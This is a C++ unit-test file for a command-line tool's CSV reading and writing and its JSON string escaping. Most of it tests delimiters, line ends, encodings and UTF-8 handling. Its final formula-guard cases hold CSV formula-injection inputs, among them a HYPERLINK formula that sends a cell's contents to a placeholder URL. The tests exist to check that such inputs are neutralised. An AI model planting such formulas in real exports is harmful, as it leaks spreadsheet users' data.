// The texts a batch is read from and written to: CSV as spreadsheets write it, fields written
// back so that they read as they were, and JSON strings that stay valid whatever the cells hold.

#include <gtest/gtest.h>

#include <optional>
#include <ostream>
#include <sstream>
#include <string>
#include <string_view>
#include <vector>

#include "cli/concat.h"
#include "cli/formats/csv.h"
#include "cli/formats/json.h"

namespace orbelin::cli {
namespace {

using Records = std::vector<std::vector<std::string>>;

struct ReaderCase {
  const char* name;
  std::string input;
  std::optional<char> delimiterGiven;
  char delimiter;
  Records records;
};

void PrintTo(const ReaderCase& row, std::ostream* out) {
  *out << row.name;
}

Records ReadAll(CsvReader& reader) {
  Records records;
  CsvRecord record;
  while (reader.Next(record)) records.push_back(record.fields);
  return records;
}

const ReaderCase kReaderCases[] = {
    {"CommaLf", "a,b\n1,2\n", std::nullopt, ',', {{"a", "b"}, {"1", "2"}}},
    {"SemicolonCrlf", "a;b\r\n1,5;2\r\n", std::nullopt, ';', {{"a", "b"}, {"1,5", "2"}}},
    {"TabFoundFromHeader",
     "a\tb\tc\n1,5\t2\t3",
     std::nullopt,
     '\t',
     {{"a", "b", "c"}, {"1,5", "2", "3"}}},
    {"MostFrequentWinsOverCommasInNames",
     "x,y;z;w\n1;2;3\n",
     std::nullopt,
     ';',
     {{"x,y", "z", "w"}, {"1", "2", "3"}}},
    {"QuotedDelimiterInHeaderNotCounted",
     "\"a;b\",c\n1,2\n",
     std::nullopt,
     ',',
     {{"a;b", "c"}, {"1", "2"}}},
    {"GivenDelimiterWins", "a;b,c\n", ',', ',', {{"a;b", "c"}}},
    {"SingleColumnDefaultsToComma", "a\n1\n", std::nullopt, ',', {{"a"}, {"1"}}},
    {"ByteOrderMarkSkipped",
     "\xEF\xBB\xBF"
     "a;b\n",
     std::nullopt,
     ';',
     {{"a", "b"}}},
    {"QuotesDoubledAndLineBreaksKept",
     "a,b\n\"say \"\"5\"\"\",\"x\r\ny\"\n",
     std::nullopt,
     ',',
     {{"a", "b"}, {"say \"5\"", "x\r\ny"}}},
    {"EmptyFieldsAndTrailingDelimiter",
     "a,b,c\n,,\n1,,\n",
     std::nullopt,
     ',',
     {{"a", "b", "c"}, {"", "", ""}, {"1", "", ""}}},
    {"BlankLinesAreBlankRecords", "a\n\n\r\n1\n\n", std::nullopt, ',', {{"a"}, {}, {}, {"1"}, {}}},
    {"BlankLinesBeforeTheHeaderDoNotHideItsDelimiter",
     "\n\r\na;b\n1;2",
     std::nullopt,
     ';',
     {{}, {}, {"a", "b"}, {"1", "2"}}},
    {"OldMacLineEnds", "a,b\r1,2\r", std::nullopt, ',', {{"a", "b"}, {"1", "2"}}},
    {"NoFinalLineEnd", "a,b\n1,2", std::nullopt, ',', {{"a", "b"}, {"1", "2"}}},
    {"QuoteInsideUnquotedFieldIsKept",
     "a,b\n5\"0,x\n",
     std::nullopt,
     ',',
     {{"a", "b"}, {"5\"0", "x"}}},
    {"TextAfterClosingQuoteIsKept",
     "a,b\n\"5\"0,x\n",
     std::nullopt,
     ',',
     {{"a", "b"}, {"50", "x"}}},
    {"BlanksAroundFieldsKept", "a,b\n 5 , 6\n", std::nullopt, ',', {{"a", "b"}, {" 5 ", " 6"}}},
    {"Empty", "", std::nullopt, ',', {}},
};

class Reader : public ::testing::TestWithParam<ReaderCase> {};

TEST_P(Reader, ReadsRecords) {
  const ReaderCase& row = GetParam();
  std::istringstream in(row.input);
  CsvReader reader(in, row.delimiterGiven);
  EXPECT_EQ(reader.Delimiter(), row.delimiter);
  EXPECT_EQ(ReadAll(reader), row.records);
}

INSTANTIATE_TEST_SUITE_P(Cases, Reader, ::testing::ValuesIn(kReaderCases),
                         [](const auto& param) { return std::string(param.param.name); });

// Lines as a text editor or a spreadsheet counts them: a quoted field's line breaks count, CRLF
// is one line end, CR alone another.
TEST(ReaderLines, RecordsAreNumberedByTheLineTheyStartOn) {
  std::istringstream in("a,b\r\n\r\n\"x\r\ny\",1\r\n2,\"p\rq\nr\"\r\n3,4\r\n\r\n");
  CsvReader reader(in, std::nullopt);
  std::vector<std::size_t> lines;
  CsvRecord record;
  while (reader.Next(record)) lines.push_back(record.line);
  EXPECT_EQ(lines, (std::vector<std::size_t>{1, 2, 3, 5, 8, 9}));
  EXPECT_EQ(reader.NextLine(), 10u);
}

struct LineEndCase {
  const char* name;
  std::string input;
  std::string_view lineEnd;
  char delimiter;
};

void PrintTo(const LineEndCase& row, std::ostream* out) {
  *out << row.name;
}

// A header of `bytes` bytes, longer than the first block the reader takes when bytes is.
std::string LongHeader(std::size_t bytes, std::string_view lineEnd) {
  std::string header = "reading1;reading2;reading3;";
  header.append(bytes - header.size(), 'x');
  return Concat({header, lineEnd, "1;2;3", lineEnd});
}

const LineEndCase kLineEndCases[] = {
    {"Lf", "a,b\n1,2\n", "\n", ','},
    {"Crlf", "a,b\r\n1,2\r\n", "\r\n", ','},
    {"CrAlone", "a,b\r1,2\r", "\r", ','},
    {"OneLineWithoutEnd", "a;b", "\n", ';'},
    {"QuotedLineBreakOfTheHeaderIsNoLineEnd", "\"a\nb\";c\r\n", "\r\n", ';'},
    // As the reader has it, a quote opens a quoted field only at the field's start.
    {"QuoteInsideAnUnquotedHeaderField", "a\"b;c\r\n1;2\r\n", "\r\n", ';'},
    {"DoubledQuotesInAQuotedHeaderField", "\"a\"\";\"\"b\";c;d\r1;2;3\r", "\r", ';'},
    {"QuotedFieldLeftOpen", "\"a;b\nc;d\n", "\n", ','},
    {"BlankLinesBeforeTheHeader", "\r\r\na;b\r", "\r", ';'},
    {"LongHeaderLf", LongHeader(70000, "\n"), "\n", ';'},
    {"LongHeaderCrlf", LongHeader(70000, "\r\n"), "\r\n", ';'},
    {"LongHeaderCrAlone", LongHeader(70000, "\r"), "\r", ';'},
    // The CR is the first block's last byte, its LF the second block's first.
    {"CrlfAcrossTheFirstBlock", LongHeader(65535, "\r\n"), "\r\n", ';'},
    {"CrAloneAtTheEndOfTheFirstBlock", LongHeader(65535, "\r"), "\r", ';'},
};

class ReaderLineEnd : public ::testing::TestWithParam<LineEndCase> {};

// The line end a batch is written back with, whatever the length of the header.
TEST_P(ReaderLineEnd, IsTheFirstLines) {
  const LineEndCase& row = GetParam();
  std::istringstream in(row.input);
  CsvReader reader(in, std::nullopt);
  EXPECT_EQ(reader.LineEnd(), row.lineEnd);
  EXPECT_EQ(reader.Delimiter(), row.delimiter);
}

INSTANTIATE_TEST_SUITE_P(Cases, ReaderLineEnd, ::testing::ValuesIn(kLineEndCases),
                         [](const auto& param) { return std::string(param.param.name); });

struct EncodingCase {
  const char* name;
  std::string start;
  std::string_view wideEncoding;
};

void PrintTo(const EncodingCase& row, std::ostream* out) {
  *out << row.name;
}

const EncodingCase kEncodingCases[] = {
    {"Utf16LittleEndian", std::string("\xFF\xFEr\0e\0", 6), "UTF-16LE"},
    {"Utf16BigEndian", std::string("\xFE\xFF\0r\0e", 6), "UTF-16BE"},
    {"Utf32LittleEndian", std::string("\xFF\xFE\0\0r\0\0\0", 8), "UTF-32LE"},
    {"Utf32BigEndian", std::string("\0\0\xFE\xFF\0\0\0r", 8), "UTF-32BE"},
    {"Utf16MarkAlone", "\xFF\xFE", "UTF-16LE"},
    {"Utf8ByteOrderMark", "\xEF\xBB\xBFreading1", ""},
    {"NoByteOrderMark", "reading1", ""},
    {"Empty", "", ""},
};

class ReaderEncoding : public ::testing::TestWithParam<EncodingCase> {};

TEST_P(ReaderEncoding, NamesAWideByteOrderMark) {
  const EncodingCase& row = GetParam();
  std::istringstream in(row.start);
  const CsvReader reader(in, std::nullopt);
  EXPECT_EQ(reader.WideEncoding(), row.wideEncoding);
}

INSTANTIATE_TEST_SUITE_P(Cases, ReaderEncoding, ::testing::ValuesIn(kEncodingCases),
                         [](const auto& param) { return std::string(param.param.name); });

// What is already read past the header: whole lines, or all of it at the end of the input.
TEST(ReaderAhead, GivesTheWholeLinesAlreadyRead) {
  std::istringstream shortInput("a,b\n1,2\n\"3\n\",4");
  CsvReader whole(shortInput, std::nullopt);
  CsvRecord record;
  ASSERT_TRUE(whole.Next(record));
  EXPECT_EQ(whole.ReadAhead(), "1,2\n\"3\n\",4");
  EXPECT_EQ(whole.NextLine(), 2u);

  std::string longInput = "a,b\r\n";
  while (longInput.size() < 3 * kReadBlockBytes) longInput += "118,121\r\n";
  std::istringstream in(longInput);
  CsvReader partial(in, std::nullopt);
  ASSERT_TRUE(partial.Next(record));
  const std::string_view ahead = partial.ReadAhead();
  EXPECT_LE(ahead.size(), kReadBlockBytes);
  EXPECT_GT(ahead.size(), kReadBlockBytes - 20);
  EXPECT_TRUE(ahead.ends_with("118,121\r\n"));
  EXPECT_EQ(longInput.substr(5, ahead.size()), ahead);
}

TEST(ReaderDialect, TellsLineEndAndByteOrderMarkOfTheHeader) {
  std::istringstream crlf("\xEF\xBB\xBFreading1;reading2\r\n");
  const CsvReader spreadsheet(crlf, std::nullopt);
  EXPECT_TRUE(spreadsheet.HadByteOrderMark());
  EXPECT_EQ(spreadsheet.LineEnd(), "\r\n");
  std::istringstream lf("reading1,reading2\n");
  const CsvReader script(lf, std::nullopt);
  EXPECT_FALSE(script.HadByteOrderMark());
  EXPECT_EQ(script.LineEnd(), "\n");
}

TEST(ReaderEnd, UnterminatedQuoteIsMarkedOnItsRecord) {
  std::istringstream in("a,b\n1,\"2\n3,4\n");
  CsvReader reader(in, std::nullopt);
  CsvRecord record;
  ASSERT_TRUE(reader.Next(record));
  EXPECT_FALSE(record.unterminatedQuote);
  ASSERT_TRUE(reader.Next(record));
  EXPECT_TRUE(record.unterminatedQuote);
  EXPECT_EQ(record.fields, (std::vector<std::string>{"1", "2\n3,4\n"}));
  EXPECT_FALSE(reader.Next(record));
}

// Fields and quotes that straddle the reader's blocks come out whole.
TEST(ReaderBlocks, FieldsAcrossBlockBoundariesAreWhole) {
  const std::string longText(70000, 'x');
  std::string input = "a,b\n";
  std::vector<std::vector<std::string>> expected = {{"a", "b"}};
  for (int row = 0; row < 3000; ++row) {
    const std::string number = std::to_string(row);
    input += "\"" + number + "\"\",\r\n\"," + number + "\r\n";
    expected.push_back({number + "\",\r\n", number});
  }
  input += "\"" + longText + "\"\"\",end\n";
  expected.push_back({longText + "\"", "end"});
  std::istringstream in(input);
  CsvReader reader(in, std::nullopt);
  EXPECT_EQ(ReadAll(reader), expected);
}

struct FieldCase {
  const char* name;
  std::string field;
  char delimiter;
  std::string written;
};

void PrintTo(const FieldCase& row, std::ostream* out) {
  *out << row.name;
}

const FieldCase kFieldCases[] = {
    {"Plain", "118", ',', "118"},
    {"Empty", "", ',', ""},
    {"DecimalCommaInASemicolonFile", "5,3", ';', "5,3"},
    {"DecimalCommaInACommaFile", "5,3", ',', "\"5,3\""},
    {"OtherDelimitersAreNotQuoted", "a;b\tc", ',', "a;b\tc"},
    {"TabInATabFile", "a\tb", '\t', "\"a\tb\""},
    {"QuotesDoubled", "say \"5\"", ';', "\"say \"\"5\"\"\""},
    {"LoneQuote", "\"", ',', "\"\"\"\""},
    {"LineFeed", "5\n0", ',', "\"5\n0\""},
    {"CarriageReturn", "5\r0", ';', "\"5\r0\""},
    {"BlanksKeptUnquoted", " 7 ", ',', " 7 "},
};

class CsvField : public ::testing::TestWithParam<FieldCase> {};

// Written after what is already there, and read back as the same field.
TEST_P(CsvField, IsWrittenToReadBackAsItWas) {
  const FieldCase& row = GetParam();
  std::string line = "x";
  line += row.delimiter;
  AppendCsvField(line, row.field, row.delimiter);
  EXPECT_EQ(line.substr(2), row.written);
  std::istringstream in(line);
  CsvReader reader(in, row.delimiter);
  EXPECT_EQ(ReadAll(reader), (Records{{"x", row.field}}));
}

INSTANTIATE_TEST_SUITE_P(Cases, CsvField, ::testing::ValuesIn(kFieldCases),
                         [](const auto& param) { return std::string(param.param.name); });

struct JsonCase {
  const char* name;
  std::string text;
  std::string written;  // without the quotes around it
};

void PrintTo(const JsonCase& row, std::ostream* out) {
  *out << row.name;
}

constexpr std::string_view kReplaced = "\xEF\xBF\xBD";  // U+FFFD

const JsonCase kJsonCases[] = {
    {"Plain", "5,3 kPa", "5,3 kPa"},
    {"Empty", "", ""},
    {"QuoteAndBackslash", "a\"b\\c", "a\\\"b\\\\c"},
    {"ShortEscapes", "\n\r\t", "\\n\\r\\t"},
    {"OtherControlsAsHex", std::string("\0\x01\x1F", 3), "\\u0000\\u0001\\u001f"},
    {"DeleteIsNoControl", "\x7F", "\x7F"},
    {"ValidSequencesKept",
     "\xC3\xA9 \xE2\x82\xAC \xF0\x9F\x98\x80 \xE0\xA0\x80 \xED\x9F\xBF \xF4\x8F\xBF\xBF",
     "\xC3\xA9 \xE2\x82\xAC \xF0\x9F\x98\x80 \xE0\xA0\x80 \xED\x9F\xBF \xF4\x8F\xBF\xBF"},
    {"LoneContinuationByte", "a\x80z", Concat({"a", kReplaced, "z"})},
    {"ByteThatLeadsNothing", "\xFF\xF5\xC1", Concat({kReplaced, kReplaced, kReplaced})},
    {"OverlongTwoBytes", "\xC0\xAF", Concat({kReplaced, kReplaced})},
    {"OverlongThreeBytes", "\xE0\x9F\xBF", Concat({kReplaced, kReplaced, kReplaced})},
    {"OverlongFourBytes", "\xF0\x8F\xBF\xBF", Concat({kReplaced, kReplaced, kReplaced, kReplaced})},
    {"Surrogate", "\xED\xA0\x80", Concat({kReplaced, kReplaced, kReplaced})},
    {"AboveTheLastCodePoint", "\xF4\x90\x80\x80",
     Concat({kReplaced, kReplaced, kReplaced, kReplaced})},
    {"CutShortByTheEnd", "\xE2\x82", Concat({kReplaced, kReplaced})},
    {"CutShortByAnAsciiByte",
     "\xE2\x82"
     "A",
     Concat({kReplaced, kReplaced, "A"})},
};

class JsonString : public ::testing::TestWithParam<JsonCase> {};

TEST_P(JsonString, IsEscapedAndValidUtf8) {
  const JsonCase& row = GetParam();
  std::string out = "{";
  AppendJsonString(out, row.text);
  EXPECT_EQ(out, Concat({"{\"", row.written, "\""}));
}

// A user's cell is written the same way when it is UTF-8, and refused with nothing written
// where the program's own text would have had a byte replaced.
TEST_P(JsonString, OfAUsersCellIsWrittenAsItIsOrRefused) {
  const JsonCase& row = GetParam();
  const bool replaced = row.written.find(kReplaced) != std::string::npos;
  std::string out = "{";
  EXPECT_EQ(AppendJsonCell(out, row.text), !replaced);
  EXPECT_EQ(out, replaced ? "{" : Concat({"{\"", row.written, "\""}));
  EXPECT_EQ(Utf8FaultAt(row.text) != std::string_view::npos, replaced);
}

INSTANTIATE_TEST_SUITE_P(Cases, JsonString, ::testing::ValuesIn(kJsonCases),
                         [](const auto& param) { return std::string(param.param.name); });

struct GuardCase {
  std::string text;
  std::string written;
};

void PrintTo(const GuardCase& row, std::ostream* out) {
  *out << row.text;
}

const GuardCase kGuardCases[] = {
    {"=HYPERLINK(\"http://x?\"&A2,\"click\")", "'=HYPERLINK(\"http://x?\"&A2,\"click\")"},
    {"+1+2", "'+1+2"},
    {"-cmd", "'-cmd"},
    {"@SUM(A1)", "'@SUM(A1)"},
    {"\t=1", "'\t=1"},
    {"\r=1", "'\r=1"},
    // Numbers, signed or not, are never guarded.
    {"-5", "-5"},
    {"+1,5E2", "+1,5E2"},
    {"-12.345,5", "-12.345,5"},
    {"-", "'-"},
    {"-1E", "'-1E"},
    // Quotes before a formula get one more, so that taking the guard off gives them back.
    {"'=1", "''=1"},
    {"''+x", "'''+x"},
    {"'plain", "'plain"},
    {"'", "'"},
    {"5 = 5", "5 = 5"},
    {"", ""},
};

class FormulaGuard : public ::testing::TestWithParam<GuardCase> {};

TEST_P(FormulaGuard, IsWrittenAndTakenOffAgain) {
  const GuardCase& test = GetParam();
  EXPECT_EQ(FormulaGuarded(test.text), test.written);
  EXPECT_EQ(FormulaUnguarded(test.written), test.text);
}

INSTANTIATE_TEST_SUITE_P(Cases, FormulaGuard, ::testing::ValuesIn(kGuardCases));

}  // namespace
}  // namespace orbelin::cli
